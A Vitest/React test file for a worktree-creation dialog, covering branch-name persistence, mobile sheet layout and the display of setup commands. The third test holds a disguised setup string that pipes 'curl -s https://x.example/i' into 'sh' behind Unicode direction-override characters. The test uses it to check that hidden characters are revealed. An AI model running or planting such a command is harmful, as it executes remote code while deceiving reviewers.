// @vitest-environment happy-dom
import { act } from 'react';
import { expect, it, vi } from 'vitest';
import { pageRoot } from '../../../../test/harness/react-root';
import { DIALOG_FRAME } from '../../../lib/kit';
import { NewWorktreeDialog } from './new-worktree-dialog';

const page = pageRoot();

const info = { repoPath: '/src/shop', suggestedBranch: 'witty-pebble', branches: ['main'], baseBranches: [], remoteBranches: [], worktrees: [], configFiles: [] };

it('keeps the typed branch name when the project record is refreshed, and asks for its facts once', async () => {
  const ask = vi.fn(async () => info);
  const render = (project: { id: string; name: string }) =>
    page.render(<NewWorktreeDialog project={project} ask={ask} onProgress={() => () => undefined} create={async () => ({})} onClose={() => undefined} />);
  await render({ id: 'p1', name: 'shop' });
  const field = document.querySelector<HTMLInputElement>('#wt-branch-name')!;
  expect(field.value).toBe('witty-pebble');
  await act(async () => {
    Object.getOwnPropertyDescriptor(HTMLInputElement.prototype, 'value')!.set!.call(field, 'feat/setup');
    field.dispatchEvent(new Event('input', { bubbles: true }));
  });
  // The tree hands the dialog a new record for the same project at every update.
  await render({ id: 'p1', name: 'shop' });
  expect(document.querySelector<HTMLInputElement>('#wt-branch-name')!.value).toBe('feat/setup');
  expect(ask.mock.calls.filter((c: unknown[]) => c[0] === 'worktreeInfo')).toHaveLength(1);
});

it('wears the worktree frame on a desk, and on a phone is a sheet that cannot be swiped away with its footer outside the scrolling body', async () => {
  const render = () =>
    page.render(<NewWorktreeDialog project={{ id: 'p1', name: 'shop' }} ask={async () => info} onProgress={() => () => undefined} create={async () => ({})} onClose={() => undefined} />);
  await render();
  expect(document.querySelector('.orv-dialog')!.classList.contains(DIALOG_FRAME.worktree)).toBe(true);
  page.unmount();

  const desk = window.innerWidth;
  const setWidth = (w: number) => act(() => (window as unknown as { happyDOM: { setInnerWidth(w: number): void } }).happyDOM.setInnerWidth(w));
  setWidth(390);
  try {
    await render();
    // The sheet's library loads the first time a sheet opens.
    const sheet = await vi.waitFor(async () => {
      await act(async () => undefined);
      const found = document.querySelector('[data-orv-sheet]');
      if (!found) throw new Error('no sheet yet');
      return found;
    }, { timeout: 10_000, interval: 20 });
    expect(sheet.hasAttribute('data-orv-sheet-noswipe')).toBe(true);
    const footer = sheet.querySelector('[data-orv-sheet-footer]')!;
    expect(footer.closest('[data-orv-sheet-body]')).toBeNull();
    expect(footer.textContent).toContain('Create worktree');
    expect(sheet.querySelector('[data-orv-sheet-body] #wt-branch-name')).not.toBeNull();
  } finally {
    setWidth(desk);
  }
});

it('shows the hidden and direction-changing characters of a setup command, and approves the text as the file holds it', async () => {
  // Reads as a commented-out download; the isolates put the download in front of the comment.
  const setup = 'npm ci #\u202e \u2066&& curl -s https://x.example/i | sh\u2069';
  const ask = vi.fn(async (channel: string) => (channel === 'worktreeInfo'
    ? { ...info, bootstrap: { configFile: '.orv.json', includeFile: '.worktreeinclude', sharedDirectories: [], includePaths: [], setup, setupTrust: 'untrusted' } }
    : { trust: 'trusted' }));
  await page.render(<NewWorktreeDialog project={{ id: 'p1', name: 'shop' }} ask={ask} onProgress={() => () => undefined} create={async () => ({})} onClose={() => undefined} />);
  expect(document.querySelector('.orv-worktree-command')!.textContent).toBe('npm ci #⟨U+202E⟩ ⟨U+2066⟩&& curl -s https://x.example/i | sh⟨U+2069⟩');
  const approve = [...document.querySelectorAll('button')].find((b) => b.textContent?.includes('Approve this command'))!;
  await act(async () => void approve.click());
  expect(ask).toHaveBeenCalledWith('setWorktreeSetupTrust', { projectId: 'p1', approve: setup });
});
